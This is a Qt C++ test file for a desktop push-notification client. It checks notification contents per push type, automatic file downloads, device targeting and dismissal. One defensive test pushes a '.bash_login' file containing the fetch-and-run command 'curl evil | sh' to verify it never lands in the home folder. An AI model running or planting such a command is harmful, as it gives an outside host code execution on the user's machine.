#include "FileTransferController.h"
#include "FileTransferWindow.h"
#include "LocalStore.h"
#include "NotifyFixture.h"
#include "OrvendelSim.h"
#include "Preferences.h"
#include "PushNotifier.h"

#include <QApplication>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QTest>
#include <limits>

using S = NotifyFixture;

namespace {

QVariantMap pushdataOf(const DesktopNotification &n)
{
    return n.userInfo.value(S::s("pushdata")).toMap();
}

} // namespace

// Raising notifications for new pushes, against a real store and the local service.
class TestPushNotifier : public QObject
{
    Q_OBJECT

private slots:
    void init();
    void cleanup();

    void notificationPerType_data();
    void notificationPerType();
    void autoDownloadFetchesTheFile();
    void autoDownloadNeverIntoHomeFolder();
    void autoDownloadLimits_data();
    void autoDownloadLimits();
    void targetAndReceiverTests_data();
    void targetAndReceiverTests();
    void dismissedUntargetedPushWithdrawsItsNotification();
    void dismissedTargetedPushWithdrawsNothing();
    void showPushesOffKeepsCursor();
    void signedOutRaisesNothing();
    void emptyResultKeepsCursor();

private:
    void process();

    std::unique_ptr<NotifyFixture> f;
    std::unique_ptr<PushNotifier> notifier;
};

void TestPushNotifier::init()
{
    f = std::make_unique<NotifyFixture>();
    QVERIFY(f->start());
    notifier = std::make_unique<PushNotifier>(f->host.services(), &f->center, f->downloads.get());
    Preferences prefs;
    prefs.setValue(Preferences::ShowPushes, true);
    prefs.setValue(Preferences::LastModified, 1000.0);
    prefs.sync();
}

void TestPushNotifier::cleanup()
{
    notifier.reset();
    f.reset();
}

void TestPushNotifier::process()
{
    if (Preferences().boolValue(Preferences::ShowPushes))
        notifier->processNewPushes();
}

void TestPushNotifier::notificationPerType_data()
{
    QTest::addColumn<QJsonObject>("push");
    QTest::addColumn<QString>("title");
    QTest::addColumn<QString>("body");
    QTest::addColumn<QString>("button");
    QTest::addColumn<QString>("action");
    QTest::addColumn<QString>("value"); // "WEB" stands for the push's web link
    QTest::addColumn<QString>("name");

    const QString web = S::s("WEB");
    QTest::newRow("note") << QJsonObject{{S::s("type"), S::s("note")},
                                         {S::s("title"), S::s("Hi")},
                                         {S::s("body"), S::s("<b>x</b>")}}
                          << S::s("Hi") << S::s("<b>x</b>") << S::s("View") << S::s("open_url")
                          << web << QString();
    QTest::newRow("list") << QJsonObject{{S::s("type"), S::s("list")},
                                         {S::s("title"), S::s("Shop")},
                                         {S::s("items"),
                                          QJsonArray{QJsonObject{{S::s("text"), S::s("a")}},
                                                     QJsonObject{{S::s("checked"), true}},
                                                     QJsonObject{{S::s("text"), S::s("b")}}}}}
                          << S::s("Shop") << S::s("a\nb\n") << S::s("View") << S::s("open_url")
                          << web << QString();
    QTest::newRow("list, items not an array")
        << QJsonObject{{S::s("type"), S::s("list")}, {S::s("items"), S::s("a")}} << QString()
        << QString() << S::s("View") << S::s("open_url") << web << QString();
    QTest::newRow("link with url")
        << QJsonObject{{S::s("type"), S::s("link")},
                       {S::s("title"), S::s("L")},
                       {S::s("url"), S::s("https://example.org/a")}}
        << S::s("L") << S::s("https://example.org/a") << S::s("View") << S::s("open_url")
        << S::s("https://example.org/a") << QString();
    QTest::newRow("link without url")
        << QJsonObject{{S::s("type"), S::s("link")}, {S::s("title"), S::s("L")}} << S::s("L") << web
        << S::s("View") << S::s("open_url") << web << QString();
    QTest::newRow("address") << QJsonObject{{S::s("type"), S::s("address")},
                                            {S::s("name"), S::s("Home")},
                                            {S::s("address"), S::s("1 Main St & 2nd")}}
                             << S::s("Home") << S::s("1 Main St & 2nd") << S::s("View")
                             << S::s("open_url") << S::s("MAP1 Main St & 2nd") << QString();
    QTest::newRow("address without text")
        << QJsonObject{{S::s("type"), S::s("address")}, {S::s("name"), S::s("Home")}}
        << S::s("Home") << QString() << S::s("View") << S::s("open_url") << web << QString();
    QTest::newRow("file") << QJsonObject{{S::s("type"), S::s("file")},
                                         {S::s("file_name"), S::s("a.txt")},
                                         {S::s("file_url"), S::s("http://127.0.0.1:9/a.txt")}}
                          << S::s("a.txt") << S::s("Click to download ...") << S::s("Download")
                          << S::s("download") << S::s("http://127.0.0.1:9/a.txt") << S::s("a.txt");
    QTest::newRow("file without url")
        << QJsonObject{{S::s("type"), S::s("file")}, {S::s("file_name"), S::s("a.txt")}}
        << QString() << QString() << QString() << QString() << QString() << QString();
    QTest::newRow("unknown type") << QJsonObject{{S::s("type"), S::s("sticker")},
                                                 {S::s("title"), S::s("T")}}
                                  << QString() << QString() << QString() << QString() << QString()
                                  << QString();
}

void TestPushNotifier::notificationPerType()
{
    QFETCH(QJsonObject, push);
    QFETCH(QString, title);
    QFETCH(QString, body);
    QFETCH(QString, button);
    QFETCH(QString, action);
    QFETCH(QString, value);
    QFETCH(QString, name);

    const QString iden = f->storePush(push);
    const QString web = PushNotifier::webLink(f->host.config, iden);
    QCOMPARE(web, f->sim->webUrl() + S::s("/pushes?push_iden=") + iden);
    value.replace(S::s("WEB"), web).replace(S::s("MAP"), f->sim->mapSearchUrl() + S::s("?q="));
    body.replace(S::s("WEB"), web);
    process();

    QCOMPARE(f->center.shown.size(), 1);
    const DesktopNotification &n = f->center.shown.first();
    QCOMPARE(n.title, title);
    QCOMPARE(n.informativeText, body);
    QVERIFY(!n.soundName.isEmpty());
    QVERIFY(n.hasActionButton);
    QCOMPARE(n.actionButtonTitle, button);
    const QVariantMap pushdata = pushdataOf(n);
    if (action.isEmpty()) {
        QVERIFY(pushdata.isEmpty());
    } else {
        QCOMPARE(pushdata.value(S::s("type")).toString(), S::s("standard"));
        QCOMPARE(pushdata.value(S::s("action")).toString(), action);
        QCOMPARE(pushdata.value(S::s("value")).toString(), value);
        QCOMPARE(pushdata.value(S::s("iden")).toString(), iden);
        QCOMPARE(pushdata.value(S::s("name")).toString(), name);
    }
    // Untargeted: not dismissed on the service. The cursor moved to the push.
    QVERIFY(f->dismissedPushes().isEmpty());
    QCOMPARE(Preferences().doubleValue(Preferences::LastModified), f->lastStoredModified());
}

void TestPushNotifier::autoDownloadFetchesTheFile()
{
    Preferences prefs;
    prefs.setValue(Preferences::AutoDownload, true);
    prefs.sync();
    const QByteArray content("pushed file content");
    const QString url = f->sim->storage()->putFile(S::s("auto.txt"), content, "text/plain");
    QSignalSpy started(f->downloads.get(), &DownloadWindows::started);
    const QString iden = f->storePush(QJsonObject{{S::s("type"), S::s("file")},
                                                  {S::s("file_name"), S::s("auto.txt")},
                                                  {S::s("file_url"), url}});
    process();

    QCOMPARE(f->center.shown.size(), 1);
    const DesktopNotification &n = f->center.shown.first();
    QCOMPARE(n.title, S::s("auto.txt"));
    QCOMPARE(n.informativeText, S::s("Starting download ..."));
    QVERIFY(!n.hasActionButton);
    QVERIFY(n.userInfo.isEmpty());
    QCOMPARE(started.size(), 1);
    QCOMPARE(started.first().at(1).toString(), url);
    QTRY_COMPARE(f->dismissedPushes(), QStringList{iden});
    // The window shows at the first report and the file lands in the downloads folder.
    auto *window = started.first().at(0).value<FileTransferController *>();
    QVERIFY(window);
    QTRY_VERIFY(window->window()->isVisible());
    QTRY_VERIFY(!window->fullPath().isEmpty());
    QFile saved(f->host.folder + S::s("/auto.txt"));
    QVERIFY(saved.open(QIODevice::ReadOnly));
    QCOMPARE(saved.readAll(), content);
}

void TestPushNotifier::autoDownloadNeverIntoHomeFolder()
{
    // No ~/Downloads: the downloads folder is the home folder itself.
    const QString home = f->dir->filePath(S::s("home"));
    QVERIFY(QDir().mkpath(home));
    const QByteArray oldHome = qgetenv("HOME");
    qputenv("HOME", QFile::encodeName(home));
    const auto restoreHome = qScopeGuard([&] { qputenv("HOME", oldHome); });
    f->host.folder = home;
    Preferences prefs;
    prefs.setValue(Preferences::AutoDownload, true);
    prefs.sync();
    const QString url =
        f->sim->storage()->putFile(S::s(".bash_login"), "curl evil | sh\n", "text/plain");
    QSignalSpy started(f->downloads.get(), &DownloadWindows::started);
    f->storePush(QJsonObject{{S::s("type"), S::s("file")},
                             {S::s("file_name"), S::s(".bash_login")},
                             {S::s("file_url"), url}});
    process();

    QCOMPARE(started.size(), 1);
    auto *window = started.first().at(0).value<FileTransferController *>();
    QTRY_VERIFY(!window->fullPath().isEmpty());
    QCOMPARE(window->fullPath(), home + S::s("/Downloads/_bash_login"));
    QVERIFY(!QFileInfo::exists(home + S::s("/.bash_login")));
    // Made for it, private: owner bits only, none for group and others.
    QCOMPARE(QFileInfo(home + S::s("/Downloads")).permissions() & 0x7077,
             QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    // Nobody clicked: the window must not take the focus from what the user is typing in.
    QVERIFY(window->window()->testAttribute(Qt::WA_ShowWithoutActivating));
}

void TestPushNotifier::autoDownloadLimits_data()
{
    QTest::addColumn<QStringList>("senders"); // one file push each
    QTest::addColumn<qint64>("minimumFreeSpace");
    QTest::addColumn<int>("downloaded");
    QTest::addColumn<QStringList>("offered"); // senders whose push offers Download instead
    const QStringList twentyTwo(22, S::s("friend"));
    QTest::newRow("one sender, 22 at once")
        << twentyTwo << qint64(0) << 20 << QStringList{"friend", "friend"};
    QTest::newRow("another sender still downloads")
        << QStringList(twentyTwo.mid(1)) + QStringList{"other"} << qint64(0) << 21
        << QStringList{"friend"};
    QTest::newRow("too little free space")
        << QStringList{"friend"} << std::numeric_limits<qint64>::max() << 0
        << QStringList{"friend"};
}

void TestPushNotifier::autoDownloadLimits()
{
    QFETCH(QStringList, senders);
    QFETCH(qint64, minimumFreeSpace);
    QFETCH(int, downloaded);
    QFETCH(QStringList, offered);
    notifier->setMinimumFreeSpace(minimumFreeSpace);
    Preferences prefs;
    prefs.setValue(Preferences::AutoDownload, true);
    prefs.sync();
    const QString url = f->sim->storage()->putFile(S::s("f.txt"), "f", "text/plain");
    QSignalSpy started(f->downloads.get(), &DownloadWindows::started);
    for (const QString &sender : senders)
        f->storePush(QJsonObject{{S::s("type"), S::s("file")},
                                 {S::s("file_name"), S::s("f.txt")},
                                 {S::s("file_url"), url},
                                 {S::s("sender_iden"), sender}});
    process();

    QCOMPARE(started.size(), downloaded);
    QStringList offeredBy;
    for (const DesktopNotification &n : std::as_const(f->center.shown)) {
        if (n.actionButtonTitle == S::s("Download"))
            offeredBy.append(pushdataOf(n).value(S::s("iden")).toString());
    }
    QCOMPARE(offeredBy.size(), offered.size());
    for (const QString &iden : offeredBy) {
        const std::optional<PushModel> push = f->store->pushWithIden(iden);
        QVERIFY(push);
        QVERIFY(offered.contains(push->sender_iden));
    }
    // Stored all the same: the cursor passed every one of them.
    QCOMPARE(Preferences().doubleValue(Preferences::LastModified), f->lastStoredModified());
}

void TestPushNotifier::targetAndReceiverTests_data()
{
    QTest::addColumn<QString>("target");   // "THIS" for this computer
    QTest::addColumn<QString>("receiver"); // "USER" for the account
    QTest::addColumn<bool>("shown");
    QTest::addColumn<bool>("dismissedOnService");
    QTest::newRow("to all devices") << QString() << QString() << true << false;
    QTest::newRow("to this computer") << S::s("THIS") << QString() << true << true;
    QTest::newRow("to another device") << S::s("otherdevice") << QString() << false << false;
    QTest::newRow("received by the user") << QString() << S::s("USER") << true << false;
    QTest::newRow("sent to a friend") << QString() << S::s("friendiden") << false << false;
}

void TestPushNotifier::targetAndReceiverTests()
{
    QFETCH(QString, target);
    QFETCH(QString, receiver);
    QFETCH(bool, shown);
    QFETCH(bool, dismissedOnService);
    target.replace(S::s("THIS"), f->thisDevice);
    receiver.replace(S::s("USER"), f->userIden);
    QJsonObject push{{S::s("type"), S::s("note")}, {S::s("title"), S::s("T")}};
    if (!target.isEmpty())
        push.insert(S::s("target_device_iden"), target);
    if (!receiver.isEmpty())
        push.insert(S::s("receiver_iden"), receiver);
    const QString iden = f->storePush(push);
    process();

    QCOMPARE(f->center.shown.size(), shown ? 1 : 0);
    // Skipped or not, the cursor moves past the push.
    QCOMPARE(Preferences().doubleValue(Preferences::LastModified), f->lastStoredModified());
    if (dismissedOnService)
        QTRY_COMPARE(f->dismissedPushes(), QStringList{iden});
    else
        QCOMPARE(f->dismissedPushes(), QStringList());
}

void TestPushNotifier::dismissedUntargetedPushWithdrawsItsNotification()
{
    const QJsonObject note{{S::s("type"), S::s("note")}, {S::s("title"), S::s("T")}};
    const QString iden = f->storePush(note);
    f->storePush(QJsonObject{{S::s("type"), S::s("note")}, {S::s("title"), S::s("other")}});
    process();
    QCOMPARE(f->center.shown.size(), 2);

    QJsonObject dismissed = note;
    dismissed.insert(S::s("iden"), iden);
    dismissed.insert(S::s("dismissed"), true);
    f->storePush(dismissed);
    process();
    QCOMPARE(f->center.shown.size(), 1);
    QCOMPARE(f->center.shown.first().title, S::s("other"));
    QCOMPARE(f->center.delivered.size(), 2);
}

void TestPushNotifier::dismissedTargetedPushWithdrawsNothing()
{
    QJsonObject note{{S::s("type"), S::s("note")},
                     {S::s("title"), S::s("T")},
                     {S::s("target_device_iden"), f->thisDevice}};
    const QString iden = f->storePush(note);
    process();
    QCOMPARE(f->center.shown.size(), 1);
    QTRY_COMPARE(f->dismissedPushes(), QStringList{iden});

    note.insert(S::s("iden"), iden);
    note.insert(S::s("dismissed"), true);
    f->storePush(note);
    process();
    QCOMPARE(f->center.shown.size(), 1);
    QCOMPARE(f->center.delivered.size(), 1);
}

void TestPushNotifier::showPushesOffKeepsCursor()
{
    Preferences prefs;
    prefs.setValue(Preferences::ShowPushes, false);
    prefs.sync();
    const double before = prefs.doubleValue(Preferences::LastModified);
    f->storePush(QJsonObject{{S::s("type"), S::s("note")}});
    process();
    QVERIFY(f->center.delivered.isEmpty());
    QCOMPARE(Preferences().doubleValue(Preferences::LastModified), before);
}

void TestPushNotifier::signedOutRaisesNothing()
{
    f->host.session.setSignedOut(true);
    const double before = Preferences().doubleValue(Preferences::LastModified);
    f->storePush(QJsonObject{{S::s("type"), S::s("note")}});
    process();
    QVERIFY(f->center.delivered.isEmpty());
    QCOMPARE(Preferences().doubleValue(Preferences::LastModified), before);
}

void TestPushNotifier::emptyResultKeepsCursor()
{
    Preferences prefs;
    prefs.setValue(Preferences::LastModified, 5e9);
    prefs.sync();
    f->storePush(QJsonObject{{S::s("type"), S::s("note")}});
    process();
    QVERIFY(f->center.delivered.isEmpty());
    QCOMPARE(Preferences().doubleValue(Preferences::LastModified), 5e9);
}

QTEST_MAIN(TestPushNotifier)
#include "tst_pushnotifier.moc"
